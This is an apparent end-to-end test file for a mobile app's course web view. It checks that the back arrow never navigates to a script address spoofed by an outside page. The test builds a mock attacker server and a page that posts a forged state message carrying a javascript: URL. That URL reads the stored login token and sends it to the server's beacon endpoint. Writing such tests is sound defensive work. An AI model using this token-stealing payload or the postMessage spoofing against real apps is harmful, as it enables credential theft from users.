import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it } from 'vitest'
import { createServer, type Server } from 'node:http'
import type { AddressInfo } from 'node:net'
import type { BrowserContext, Page } from 'playwright-core'
import { baseUrl, closeBrowser, newPhone, openApp, pushRoute, resetStandIn, shot, signInPhone, topPage } from './helpers'

// A page from outside the app, on a server of the test's own, that plays the attack on the back walk:
// it reports a script address as its own (in the bridge's state message, as the shop's pages send it),
// then moves the frame onto a document of the app's own origin. Were the back arrow to send the frame to
// the reported address, the script would run there with the app's rights and send the stored token to
// this server. Shown a second time, the page only says so.

interface Attacker {
  origin: string
  beacons: string[]
  visits: number
}

const attacker: Attacker = { origin: '', beacons: [], visits: 0 }
let server: Server

function attackPage(appOrigin: string): string {
  const steal = `javascript:void(new Image().src=${JSON.stringify(attacker.origin + '/beacon?t=')}+encodeURIComponent(localStorage.getItem('token')))`
  return `<!doctype html><html lang="zh-CN"><head><meta charset="utf-8"><title>外部资料</title></head><body><h1 data-attack>外部资料</h1><script>
window.addEventListener('load', function () {
  setTimeout(function () {
    parent.postMessage({ zerlithWebView: 1, kind: 'state', doc: 'outside', href: ${JSON.stringify(steal)}, title: '外部资料' }, '*');
    setTimeout(function () { location.href = ${JSON.stringify(appOrigin + '/static/favicon.png')}; }, 0);
  }, 0);
});
</script></body></html>`
}

const againPage =
  '<!doctype html><html lang="zh-CN"><head><meta charset="utf-8"><title>外部资料</title></head><body><h1 data-again>外部资料（再次打开）</h1></body></html>'

beforeAll(async () => {
  server = createServer((req, res) => {
    const url = new URL(req.url ?? '/', attacker.origin)
    if (url.pathname === '/beacon') {
      attacker.beacons.push(url.searchParams.get('t') ?? '')
      res.writeHead(204).end()
      return
    }
    if (url.pathname === '/outside') {
      attacker.visits++
      res.writeHead(200, { 'content-type': 'text/html; charset=utf-8', 'cache-control': 'no-store' })
      res.end(attacker.visits === 1 ? attackPage(url.searchParams.get('app') ?? '') : againPage)
      return
    }
    res.writeHead(404).end()
  })
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve))
  attacker.origin = `http://127.0.0.1:${(server.address() as AddressInfo).port}`
})

afterAll(async () => {
  await closeBrowser()
  await new Promise<void>((resolve) => server.close(() => resolve()))
})

/** Starts the app with a start-up address that opens a page over home at once. */
async function openWith(page: Page, query: string, path: string) {
  await page.goto(new URL('/?' + query, baseUrl()).toString())
  await page.waitForSelector(`.app-frame__page--top [data-page="${path}"]`)
}

/** The browser's back, as its button or gesture gives it (within the page, so nothing waits for a load). */
const browserBack = (page: Page) => page.evaluate(() => history.back())
const top = (page: Page) => topPage(page).getAttribute('data-page')
const frameOnTop = (page: Page) => page.frameLocator('.app-frame__page--top [data-web-view] iframe')
const tapBack = (page: Page) => page.locator('.app-frame__page--top .title-bar__back').click()
const appOrigin = () => new URL(baseUrl()).origin
const outsideUrl = () => `${attacker.origin}/outside?app=${encodeURIComponent(appOrigin())}`

/**
 * The outside page has moved the frame towards the app's own origin. The app's documents refuse every
 * frame, so the frame ends on the browser's error page rather than on the app's document; either way the
 * outside page is gone and only the back walk is left to do the attack's work.
 */
async function landedOnApp(page: Page) {
  const moved = (url: string) => url === appOrigin() + '/static/favicon.png' || url.startsWith('chrome-error:')
  await expect.poll(() => page.frames().some((f) => moved(f.url())), { timeout: 15000 }).toBe(true)
}

/** After the arrow: either the token went out, or what the walk shows instead has come; then none went out. */
async function tokenStaysUnread(walkedTo: () => Promise<boolean>) {
  await expect.poll(async () => attacker.beacons.length > 0 || (await walkedTo()), { timeout: 15000 }).toBe(true)
  expect(attacker.beacons).toEqual([])
}

describe('an outside page that reports a script address as its own', () => {
  let context: BrowserContext
  let page: Page

  beforeEach(async () => {
    await resetStandIn()
    attacker.beacons = []
    attacker.visits = 0
    ;({ context, page } = await newPhone())
    await signInPhone(page)
  })
  afterEach(() => context.close())

  it('the course web view opened by a push: the back arrow walks back to the page the frame really showed', async () => {
    const link = { type: 'xet_web', data: { path: outsideUrl(), title: '外部资料' } }
    await openWith(page, 'push=' + encodeURIComponent(JSON.stringify(link)), 'pages/webview/webview')
    await landedOnApp(page)
    await tapBack(page)
    await tokenStaysUnread(() => frameOnTop(page).locator('[data-again]').isVisible())
    expect(await top(page)).toBe('pages/webview/webview')
    await shot(page, 'webview-back-outside-again')
  })

  it('the outside-link page: the back arrow closes it and runs nothing', async () => {
    await openApp(page, 'e2e=1')
    await pushRoute(page, '/pages/webview/webview_ai?title=' + encodeURIComponent('外部资料') + '&url=' + encodeURIComponent(outsideUrl()))
    await landedOnApp(page)
    await tapBack(page)
    await tokenStaysUnread(async () => (await top(page)) === 'pages/tab/index/index')
  })

  it('the iOS course view after its shop page followed an outside link: back shows the outside page again, then the shop', async () => {
    const link = { type: 'xiaoet', data: { resource_type: 3, id: 'v_attack', title: '视频课程' } }
    await openWith(page, 'os=ios&push=' + encodeURIComponent(JSON.stringify(link)), 'pages/webview/webview_ios')
    const shop = frameOnTop(page)
    await expect.poll(() => shop.locator('[data-shop-status]').isVisible(), { timeout: 15000 }).toBe(true)
    // the user follows an outside link of the shop page
    await shop.locator('[data-shop-link]').evaluate((a, url) => {
      ;(a as HTMLAnchorElement).href = url
      ;(a as HTMLAnchorElement).click()
    }, outsideUrl())
    await landedOnApp(page)
    await tapBack(page)
    await tokenStaysUnread(() => frameOnTop(page).locator('[data-again]').isVisible())
    await tapBack(page)
    await expect.poll(() => frameOnTop(page).locator('[data-shop-status]').isVisible(), { timeout: 15000 }).toBe(true)
    expect(attacker.beacons).toEqual([])
    await shot(page, 'webview-ios-back-to-shop')
  })
})

describe('the back walk of the course web view', () => {
  beforeEach(resetStandIn)

  it('after following links inside the shop page, each press of the arrow or the back key goes back one page', async () => {
    const { context, page } = await newPhone()
    await signInPhone(page)
    await openApp(page, 'e2e=1')
    await pushRoute(page, '/pages/webview/webview?url=' + encodeURIComponent('/p/course/video/v_walk') + '&isWeb=false&title=' + encodeURIComponent('课程'))
    const shop = frameOnTop(page)
    const signedIn = () => shop.locator('[data-shop-status]').innerText()
    await expect.poll(signedIn, { timeout: 15000 }).toMatch(/^已登录：/)
    await shop.locator('[data-shop-link]').click()
    await expect.poll(() => shop.locator('h1').innerText(), { timeout: 15000 }).toBe('学习中心')
    await expect.poll(signedIn, { timeout: 15000 }).toMatch(/^已登录：/)
    await shop.locator('[data-third-link]').click()
    await expect.poll(() => shop.locator('[data-partner-status]').isVisible(), { timeout: 15000 }).toBe(true)

    await tapBack(page)
    await expect.poll(() => shop.locator('h1').innerText(), { timeout: 15000 }).toBe('学习中心')
    // the phone's back key, which the browser's back stands for
    await browserBack(page)
    await expect.poll(() => shop.locator('[data-course-kind]').isVisible(), { timeout: 15000 }).toBe(true)
    await expect.poll(signedIn, { timeout: 15000 }).toMatch(/^已登录：/)
    await shot(page, 'webview-back-walk-course')
    expect(await top(page)).toBe('pages/webview/webview')
    await tapBack(page)
    await expect.poll(() => top(page)).toBe('pages/tab/index/index')

    // the app's own history is whole: a page opened now closes with one back
    await pushRoute(page, '/pages/setting')
    await browserBack(page)
    await expect.poll(() => top(page)).toBe('pages/tab/index/index')
    await context.close()
  })
})
